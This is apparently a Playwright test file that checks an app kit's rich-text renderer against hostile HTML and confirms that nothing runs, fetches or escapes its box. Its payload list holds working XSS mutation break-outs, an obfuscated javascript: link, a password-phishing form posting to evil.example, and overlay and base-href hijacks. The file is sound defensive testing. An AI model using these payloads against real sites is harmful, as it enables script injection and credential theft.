// Hostile back-end HTML drawn by the kit's rich text in the real browser: whatever it carries, it
// stays inside its box, runs nothing and fetches nothing.
import { test, expect } from './support/fixtures';
import type { Page } from '@playwright/test';
import { waitForFrames } from './support/app';

/**
 * This is the window as seen from inside the kit page. The function draws HTML into the probe, the
 * two lists record where tapped links led, and kitXss exists only if drawn markup managed to run a
 * script.
 */
type Win = {
  kitXss?: unknown;
  kitRichText(html: string): void;
  kitLaunched: { kind: string; url: string }[];
  kitOpened: string[];
};

/**
 * The first string becomes part of a test title, so it must stay unique. Rows that try to run a
 * script each set kitXss to their own number from 1 to 8, so the value found in a failure names
 * the row that ran.
 */
const hostile: [string, string][] = [
  [
    'an injected style sheet',
    '<style>body{background:rgb(255,0,0)!important}.kit section{display:none!important}</style><p>Giá tốt</p>',
  ],
  [
    'a form asking for a password',
    '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="Mật khẩu"><button>Đăng nhập</button></form>',
  ],
  [
    'a full-screen fixed layer with a remote picture',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:url(https://evil.example/cover.png)">Khuyến mãi</div>',
  ],
  [
    'a fixed layer hidden behind CSS escapes',
    '<div style="posi\\74ion:fixed;inset:0;background-image:u\\72l(https://evil.example/e.png)">Ưu đãi</div>',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">Tin tức'],
  ['a base address', '<base href="https://evil.example/"><a href="/uu-dai">ưu đãi</a>'],
  ['an app class name', '<div class="gw-toast-host kit">Thông báo giả</div>'],
  [
    'a legacy table background and a picture set',
    '<table background="https://evil.example/bg.png"><tr><td>Giá</td></tr></table><img srcset="https://evil.example/a.png 1x" alt="a">',
  ],
  [
    'frames and plug-ins',
    '<iframe srcdoc="<script>parent.kitXss=1</script>"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
  ],
  ['a style-sheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>Lịch trình</p>'],
  ['an error handler', '<img src="x" onerror="window.kitXss=2">'],
  ['an SVG style break-out', '<svg></p><style><a id="</style><img src=1 onerror=window.kitXss=3>">'],
  [
    'a MathML comment break-out',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.kitXss=4&gt;">',
  ],
  ['a noscript break-out', '<noscript><p title="</noscript><img src=x onerror=window.kitXss=5>">'],
  [
    'a nested form break-out',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.kitXss=6>',
  ],
  ['a script address hidden by a tab', '<a href="jav&#x09;ascript:window.kitXss=7">bấm</a>'],
  ['a script element', '<script>window.kitXss=8</script><p>Ghi chú</p>'],
];

/**
 * The address, base address, body background, count of visible sections and count of style sheets
 * describe the whole page and must be equal before and after drawing. The three lists describe the
 * probe and are judged on their own once the markup is in.
 */
interface PageFacts {
  href: string;
  baseURI: string;
  bodyBackground: string;
  sectionsShown: number;
  sheets: number;
  corners: boolean[];
  outside: string[];
  forbidden: string[];
}

/**
 * All readings come from one call, so they describe the same moment. Elements cannot be returned
 * from the page, which is why they are reduced to strings, booleans and counts.
 */
async function facts(page: Page): Promise<PageFacts> {
  return page.evaluate(() => {
    const probe = document.querySelector('[data-testid="rich-probe"]')!;
    const box = probe.getBoundingClientRect();
    // Each element's markup is cut to 80 characters, enough to recognise it in a failure message.
    const outside = [...probe.querySelectorAll('*')]
      .filter((el) => {
        const r = el.getBoundingClientRect();
        // An element that is not drawn reports an empty rectangle at the window's origin, which
        // would wrongly count as outside the box.
        if (r.width === 0 && r.height === 0) return false;
        // One pixel of slack on each side absorbs rounding of fractional positions.
        return (
          r.left < box.left - 1 || r.top < box.top - 1 || r.right > box.right + 1 || r.bottom > box.bottom + 1
        );
      })
      .map((el) => el.outerHTML.slice(0, 80));
    const w = window.innerWidth;
    const h = window.innerHeight;
    // The points lie just inside the four corners: at 390 by 844 they are (2, 2), (387, 2), (2,
    // 841) and (387, 841). A layer covering the screen would put probe content at them. Where
    // there is no element the result is false.
    const corners = [
      [2, 2],
      [w - 3, 2],
      [2, h - 3],
      [w - 3, h - 3],
    ].map(([x, y]) => probe.contains(document.elementFromPoint(x!, y!)));
    // The forbidden list names elements inside the drawn box that should not survive, including
    // any that still carry a class, an error handler, a picture set or a background attribute. It
    // is empty when the box is absent.
    return {
      href: location.href,
      baseURI: document.baseURI,
      bodyBackground: getComputedStyle(document.body).backgroundColor,
      sectionsShown: [...document.querySelectorAll('.kit section')].filter(
        (s) => getComputedStyle(s).display !== 'none',
      ).length,
      sheets: document.styleSheets.length,
      corners,
      outside,
      forbidden: [
        ...(probe
          .querySelector('.ct-html')
          ?.querySelectorAll(
            'style,form,input,button,textarea,select,option,iframe,object,embed,link,meta,base,script,svg,math,[class],[onerror],[srcset],[background]',
          ) ?? []),
      ].map((e) => e.tagName),
    };
  });
}

test.describe('hostile rich text', () => {
  test.use({ viewport: { width: 390, height: 844 } });

  for (const [name, html] of hostile) {
    test(`${name} changes nothing outside its box, runs nothing and fetches nothing`, async ({ page }) => {
      await page.goto('/kit.html');
      await expect(page.getByText('Tour giờ chót')).toBeVisible();
      await page.getByTestId('rich-probe').scrollIntoViewIfNeeded();
      // The baseline is read once the kit page is showing, with the probe scrolled into view, so
      // later differences come from the drawn markup.
      const before = await facts(page);
      const requests: string[] = [];
      // Listening starts after the page has loaded, so its own files are not counted and the list
      // has to stay completely empty.
      page.on('request', (r) => requests.push(r.url()));
      // Text first, so the parser keeps head-only elements (style, meta, base, link) in the body.
      await page.evaluate((h) => (window as unknown as Win).kitRichText(h), `<p>Mở đầu</p>${html}`);
      // The box must exist before the second reading, because without it the forbidden list would
      // be empty whatever the markup held.
      await expect(page.getByTestId('rich-probe').locator('.ct-html')).toBeAttached();
      // Drawn twice over: a refresh, a picture or a style sheet would have been asked for by now.
      await waitForFrames(page);
      const after = await facts(page);
      expect(after.forbidden).toEqual([]);
      expect(after.outside).toEqual([]);
      expect(after.corners).toEqual([false, false, false, false]);
      // The three probe lists are blanked on both sides since they have been checked above. What
      // remains compared is the page-wide part: address, base, background, visible sections and
      // style sheets.
      expect({ ...after, outside: [], forbidden: [], corners: [] }).toEqual({
        ...before,
        outside: [],
        forbidden: [],
        corners: [],
      });
      expect(requests).toEqual([]);
      expect(await page.evaluate(() => (window as unknown as Win).kitXss)).toBeUndefined();
      // Whatever links are left go nowhere when tapped.
      for (const link of await page.getByTestId('rich-probe').locator('a').all()) await link.click();
      expect(page.url()).toBe(before.href);
      expect(await page.evaluate(() => (window as unknown as Win).kitOpened)).toEqual([]);
    });
  }

  test('tel: and mailto: links reach the dialler and the mail app; web links the in-app page', async ({
    page,
  }) => {
    await page.goto('/kit.html');
    await expect(page.getByText('Tour giờ chót')).toBeVisible();
    await page.evaluate(
      (h) => (window as unknown as Win).kitRichText(h),
      '<p>Tổng đài <a href="tel:1900 1839">1900 1839</a>, thư <a href="mailto:hotro@marendo.vn?subject=H%E1%BB%8Fi">hotro@marendo.vn</a>, trang <a href="https://marendo.example/lien-he" target="_blank">liên hệ</a>, ví <a href="momo://?action=pay">MoMo</a></p>',
    );
    const probe = page.getByTestId('rich-probe');
    await probe.getByText('1900 1839').click();
    await probe.getByText('hotro@marendo.vn').click();
    await probe.getByText('liên hệ').click();
    await probe.getByText('MoMo').click();
    // The lists keep the order of the taps. The space in the telephone number is gone, while the
    // encoded subject of the mail address is unchanged. The momo link appears neither here nor
    // among the opened pages, so tapping it does nothing.
    expect(await page.evaluate(() => (window as unknown as Win).kitLaunched)).toEqual([
      { kind: 'dial', url: 'tel:19001839' },
      { kind: 'mail', url: 'mailto:hotro@marendo.vn?subject=H%E1%BB%8Fi' },
    ]);
    expect(await page.evaluate(() => (window as unknown as Win).kitOpened)).toEqual([
      'https://marendo.example/lien-he',
    ]);
    // The web link asks for a new tab through its target, yet the browser still has just the one
    // page.
    expect(page.context().pages()).toHaveLength(1);
  });

  test('inline colours, sizes and table spans survive', async ({ page }) => {
    await page.goto('/kit.html');
    await expect(page.getByText('Tour giờ chót')).toBeVisible();
    await page.evaluate(
      (h) => (window as unknown as Win).kitRichText(h),
      '<p style="color:#d0021b;font-size:15px;text-align:center;position:absolute">Giảm 10%</p><table width="100%"><tr><td colspan="2">Ngày 1</td></tr><tr><td>Sáng</td><td>Chiều</td></tr></table>',
    );
    const note = page.getByTestId('rich-probe').getByText('Giảm 10%');
    // Computed values are read, so the colour comes back as decimal: d0, 02 and 1b are 208, 2 and
    // 27. The static position shows that the absolute one was dropped while its neighbours in the
    // same style were kept.
    expect(
      await note.evaluate((el) => [
        getComputedStyle(el).color,
        getComputedStyle(el).fontSize,
        getComputedStyle(el).textAlign,
        getComputedStyle(el).position,
      ]),
    ).toEqual(['rgb(208, 2, 27)', '15px', 'center', 'static']);
    expect(await page.getByTestId('rich-probe').getByText('Ngày 1').getAttribute('colspan')).toBe('2');
  });
});
